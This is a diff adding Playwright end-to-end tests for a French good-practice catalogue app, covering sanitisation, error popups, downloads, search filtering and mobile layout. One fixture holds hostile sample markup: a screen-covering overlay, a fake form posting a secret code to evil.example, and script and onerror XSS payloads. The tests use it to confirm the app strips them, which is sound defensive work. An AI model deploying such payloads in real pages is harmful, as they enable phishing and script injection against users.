@@ -303,3 +303,186 @@ test.describe('training page', () => {
     await expect(page.locator('formations-beedeez iframe')).toHaveCount(0);
   });
 });
+
+/** A practice description that tries to cover the screen, ask for a code, run script and leave the app. */
+const HOSTILE_DESCRIPTION = [
+  'Un **forum** ouvert à tous.',
+  '',
+  '<div class="overlay" style="position: fixed; inset: 0; z-index: 99999; background: rgba(200, 0, 0, 0.6)">Voile</div>',
+  '',
+  '<form action="https://evil.example/collect"><label>Votre code secret</label><input name="code" type="password"><button type="submit">Envoyer</button></form>',
+  '',
+  '[Site du partenaire](https://www.example.org/partenaire) et [ici](/login)',
+  '',
+  '<script>window.__bpXss = 1</script><img src="x" onerror="window.__bpXss = 2">',
+].join('\n');
+
+const popup = (page: Page) => page.locator('ion-popover app-popup');
+
+test.describe('good-practice detail, faults and hostile texts', () => {
+  test('a hostile description stays in its box: no form, nothing runs, its link opens outside', async ({
+    page,
+    fake,
+  }) => {
+    await page.addInitScript(() => {
+      const opened: string[] = [];
+      (window as unknown as { __opened: string[] }).__opened = opened;
+      window.open = ((url?: string | URL) => {
+        opened.push(String(url));
+        return null;
+      }) as typeof window.open;
+    });
+    await page.route('**/velko-bonnepratique/bonne-pratique/1', async (route) => {
+      const answer = await route.fetch();
+      await route.fulfill({ response: answer, json: { ...(await answer.json()), description: HOSTILE_DESCRIPTION } });
+    });
+    await openCatalogue(page, fake);
+    await cards(page).filter({ hasText: 'Journée prévention routière au lycée' }).click();
+    const detail = page.locator('ion-modal bonne-pratique-detail');
+    const description = detail.locator('.bp-detail-description');
+    await expect(description.locator('strong')).toHaveText('forum');
+    await expect(description.locator('form, input, button, textarea')).toHaveCount(0);
+    await expect(description).not.toContainText('Envoyer');
+    await expect(description.locator('script')).toHaveCount(0);
+    expect(await page.evaluate(() => (window as unknown as { __bpXss?: number }).__bpXss)).toBeUndefined();
+
+    // The veil is clipped to the description's own box: the button and the kit take the taps.
+    const sheet = page.waitForEvent('download');
+    await detail.locator('.bp-detail-download').click();
+    expect((await sheet).suggestedFilename()).toBe('Journée prévention routière au lycée.pdf');
+    const medium = page.waitForEvent('download');
+    await detail.locator('app-animation-kit button', { hasText: "Guide de l'élu" }).click();
+    expect((await medium).suggestedFilename()).toBe('guide-de-l-elu.pdf');
+
+    // The veil still lies over its own text: its links are reached from the keyboard.
+    await description.locator('a', { hasText: 'Site du partenaire' }).press('Enter');
+    await description.locator('a', { hasText: 'ici' }).press('Enter');
+    expect(await page.evaluate(() => (window as unknown as { __opened: string[] }).__opened)).toEqual([
+      'https://www.example.org/partenaire',
+    ]);
+    await expect(page).toHaveURL(/\/bonnes-pratiques(\?|$)/);
+    await expect(detail).toBeVisible();
+  });
+
+  test('a deep link to a practice the back-end refuses shows its message, then the catalogue', async ({
+    page,
+    fake,
+  }) => {
+    await signIn(page, fake);
+    await settled(page);
+    await fake.fault({
+      path: '/velko-bonnepratique/bonne-pratique/2',
+      status: 404,
+      body: { status: 404, title: 'Not Found', detail: 'Cette bonne pratique a été retirée' },
+    });
+    await page.goto('/bonnes-pratiques/2');
+    await expect(popup(page)).toContainText('Cette bonne pratique a été retirée');
+    await expect(page).toHaveURL(/\/bonnes-pratiques$/);
+    await expect(popup(page)).toHaveCount(1);
+    await popup(page).locator('.popup-close').click();
+    await expect(cards(page)).toHaveCount(10);
+  });
+
+  test('a kit medium the back-end refuses shows its message, and a later tap downloads it', async ({ page, fake }) => {
+    await openCatalogue(page, fake);
+    await cards(page).filter({ hasText: 'Journée prévention routière au lycée' }).click();
+    const detail = page.locator('ion-modal bonne-pratique-detail');
+    await fake.fault({
+      path: '/documents/doc-guide-national',
+      status: 404,
+      body: { status: 404, title: 'Not Found', detail: 'Le guide a été retiré' },
+      count: 2,
+    });
+    await detail.locator('app-animation-kit button', { hasText: "Guide de l'élu" }).click();
+    await expect(popup(page)).toContainText('Le guide a été retiré');
+    await popup(page).locator('.popup-close').click();
+    await expect(popup(page)).toHaveCount(0);
+    const medium = page.waitForEvent('download');
+    await detail.locator('app-animation-kit button', { hasText: "Guide de l'élu" }).click();
+    expect((await medium).suggestedFilename()).toBe('guide-de-l-elu.pdf');
+  });
+
+  test('a server failure on opening a practice shows the technical popup and keeps the catalogue', async ({
+    page,
+    fake,
+  }) => {
+    await openCatalogue(page, fake);
+    await fake.fault({ path: '/velko-bonnepratique/bonne-pratique/1', status: 500, body: { status: 500, detail: 'Panne' } });
+    await cards(page).filter({ hasText: 'Journée prévention routière au lycée' }).click();
+    await expect(popup(page)).toBeVisible();
+    await expect(page.locator('ion-modal bonne-pratique-detail')).toHaveCount(0);
+    await expect(cards(page)).toHaveCount(10);
+  });
+
+  test('repeated taps on "Télécharger" build one sheet', async ({ page, fake }) => {
+    await openCatalogue(page, fake);
+    await cards(page).filter({ hasText: 'Journée prévention routière au lycée' }).click();
+    const detail = page.locator('ion-modal bonne-pratique-detail');
+    const downloads: string[] = [];
+    page.on('download', (download) => downloads.push(download.suggestedFilename()));
+    await detail.locator('.bp-detail-download').evaluate((button: HTMLElement) => {
+      button.click();
+      button.click();
+      button.click();
+    });
+    await expect.poll(() => downloads.length).toBe(1);
+    await page.waitForTimeout(1500);
+    expect(downloads).toEqual(['Journée prévention routière au lycée.pdf']);
+  });
+
+  test('a card and the detail whose photo cannot be downloaded show the default picture', async ({ page, fake }) => {
+    await openCatalogue(page, fake);
+    const card = cards(page).filter({ hasText: 'Forum des associations locales' });
+    await expect(card.locator('.bp-card-picture img')).toHaveAttribute('src', './assets/imgs/bp.png');
+    await expect(card.locator('ion-spinner')).toHaveCount(0);
+    await card.click();
+    const detail = page.locator('ion-modal bonne-pratique-detail');
+    await expect(detail.locator('.bp-detail-picture img')).toHaveAttribute('src', './assets/imgs/bp.png');
+  });
+});
+
+test('a typed title is sent without the filter separators, from the search box and from the filter modal', async ({
+  page,
+  fake,
+}) => {
+  await openCatalogue(page, fake);
+  await catalogue(page).locator('ion-searchbar input').fill('jardin; partagé, potager|bio');
+  await expect.poll(async () => (await listCalls(fake)).at(-1)?.get('filtre')).toBe('titre~jardin partagé potagerbio');
+  await expect(catalogue(page).locator('ion-searchbar input')).toHaveValue('jardin; partagé, potager|bio');
+
+  await catalogue(page).locator('.bp-filter-button').click();
+  const titre = page.locator('filter .bp-filter-titre input');
+  await expect(titre).toHaveValue('jardin; partagé, potager|bio');
+  await titre.fill('forum; des, associations|locales');
+  await page.locator('filter .bp-filter-validate').click();
+  await expect.poll(async () => (await listCalls(fake)).at(-1)?.get('filtre')).toBe(
+    'titre~forum des associationslocales',
+  );
+  await expect(catalogue(page).locator('.bp-filter-count')).toHaveText('1');
+});
+
+test('the detail fits a small phone: kit tiles start at the left, texts wrap', async ({ page, fake }) => {
+  await openCatalogue(page, fake);
+  for (const size of [
+    { width: 390, height: 844 },
+    { width: 320, height: 568 },
+  ]) {
+    await page.setViewportSize(size);
+    await cards(page).filter({ hasText: 'Journée prévention routière au lycée' }).click();
+    const detail = page.locator('ion-modal bonne-pratique-detail');
+    const kit = detail.locator('.bp-kit-slides');
+    await kit.scrollIntoViewIfNeeded();
+    const [box, tile] = [await kit.boundingBox(), await detail.locator('app-animation-kit').first().boundingBox()];
+    expect(Math.abs(tile!.x - box!.x)).toBeLessThan(2);
+    const overflowing = await detail.evaluate((root) => {
+      const width = root.getBoundingClientRect().right;
+      return Array.from(root.querySelectorAll('h1, h2, p, dd, dt, .bp-detail-federations, .bp-detail-locals'))
+        .filter((element) => element.getBoundingClientRect().right > width + 1)
+        .map((element) => element.textContent);
+    });
+    expect(overflowing).toEqual([]);
+    await page.screenshot({ path: test.info().outputPath(`detail-${size.width}.png`), fullPage: true });
+    await detail.locator('.bp-detail-back').click();
+    await expect(page.locator('ion-modal')).toHaveCount(0);
+  }
+});
